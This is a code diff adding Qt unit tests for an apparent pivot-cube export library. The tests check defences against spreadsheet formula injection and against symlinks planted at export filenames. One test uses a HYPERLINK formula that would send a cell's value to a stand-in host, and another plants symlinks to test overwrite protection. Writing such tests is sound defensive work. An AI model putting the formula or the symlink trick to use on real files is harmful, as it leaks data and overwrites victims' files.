@@ -5,6 +5,9 @@
 
 #include <QElapsedTimer>
 #include <QXmlStreamReader>
+#include <QProcess>
+#include <QStandardPaths>
+#include <QUrl>
 #include <QtTest>
 #include <sodium.h>
 
@@ -36,6 +39,8 @@ private slots:
     void urls();
     void htmlExport_data();
     void htmlExport();
+    void htmlExportTextInSpreadsheet();
+    void exportsReplaceLinks();
     void excelExport();
 
 private:
@@ -659,6 +664,76 @@ void tst_cubefile::htmlExport()
     const HtmlCell sul = rows.at(totals ? 4 : 3).at(3);
     QCOMPARE(sul.text, formatted ? QStringLiteral("425,00") : QStringLiteral("425"));
     QCOMPARE(sul.style.contains(QStringLiteral("color:#ff0000")), colors);
+}
+
+void tst_cubefile::htmlExportTextInSpreadsheet()
+{
+    // A name that reads as a formula stays text in a spreadsheet and as typed
+    // in a browser.
+    const QString soffice = QStandardPaths::findExecutable(QStringLiteral("soffice"));
+    if (soffice.isEmpty())
+        QSKIP("soffice not installed");
+    CubeModel m;
+    cubetest::defineCube(m, m_db);
+    m.fields()->item(QStringLiteral("ds_loja"))->setOrientation(OrientRow);
+    m.fields()->item(QStringLiteral("Ano"))->setOrientation(OrientColumn);
+    m.dataFields()->item(1)->setShown(false);
+    QVERIFY(m.rebuild());
+    const QString link = QStringLiteral("=HYPERLINK(\"http://x.invalid/?x=\"&B2;\"clique\")");
+    auto *lojas = m.fields()->item(QStringLiteral("ds_loja"))->dataItems();
+    lojas->item(0)->setCaption(QStringLiteral("=1+1"));
+    lojas->item(1)->setCaption(link);
+    QTemporaryDir dir;
+    const QString file = dir.filePath(QStringLiteral("HtmlExport.htm"));
+    QVERIFY(m.exportHtml(file, false, true, false, false));
+    const auto rows = readHtml(file);
+    QCOMPARE(rows.value(1).value(0).text, QStringLiteral("=1+1"));
+    QCOMPARE(rows.value(2).value(0).text, link);
+
+    QProcess calc;
+    calc.start(soffice,
+               {QStringLiteral("-env:UserInstallation=")
+                    + QUrl::fromLocalFile(dir.filePath(QStringLiteral("perfil"))).toString(),
+                QStringLiteral("--headless"), QStringLiteral("--norestore"),
+                QStringLiteral("--infilter=HTML (StarCalc)"), QStringLiteral("--convert-to"),
+                QStringLiteral("csv"), QStringLiteral("--outdir"), dir.path(), file});
+    QVERIFY(calc.waitForFinished(180000));
+    QFile csv(dir.filePath(QStringLiteral("HtmlExport.csv")));
+    QVERIFY2(csv.open(QIODevice::ReadOnly), qPrintable(calc.readAllStandardError()));
+    const QStringList lines = QString::fromUtf8(csv.readAll()).split(u'\n');
+    QVERIFY2(lines.value(1).startsWith(QStringLiteral("=1+1,")), qPrintable(lines.join(u'|')));
+    QVERIFY2(lines.value(2).startsWith(QStringLiteral("\"=HYPERLINK(\"\"http://x.invalid/")),
+             qPrintable(lines.value(2)));
+}
+
+void tst_cubefile::exportsReplaceLinks()
+{
+    // A link planted at an export's fixed name is replaced; its target is
+    // never written. The export is for the office's group only.
+    CubeModel m;
+    cubetest::defineCube(m, m_db);
+    m.fields()->item(QStringLiteral("ds_loja"))->setOrientation(OrientRow);
+    QVERIFY(m.rebuild());
+    QTemporaryDir dir;
+    const QString victim = dir.filePath(QStringLiteral("vitima"));
+    QFile v(victim);
+    QVERIFY(v.open(QIODevice::WriteOnly));
+    v.write("x");
+    v.close();
+    for (const QString &name :
+         {QStringLiteral("HtmlExport.htm"), QStringLiteral("ExcelExport.xls")}) {
+        const QString path = dir.filePath(name);
+        QVERIFY(QFile::link(victim, path));
+        const bool html = name.endsWith(QStringLiteral(".htm"));
+        QVERIFY(html ? m.exportHtml(path, true, true, false, false)
+                     : m.exportExcel(path, true, true, false, false));
+        QVERIFY2(!QFileInfo(path).isSymLink(), qPrintable(name));
+        QVERIFY(QFileInfo(path).size() > 100);
+        QCOMPARE(QFileInfo(path).permissions() & 0x0777, QFile::Permissions(0x0660));
+        QFile again(victim);
+        QVERIFY(again.open(QIODevice::ReadOnly));
+        QCOMPARE(again.readAll(), QByteArray("x"));
+    }
 }
 
 void tst_cubefile::excelExport()
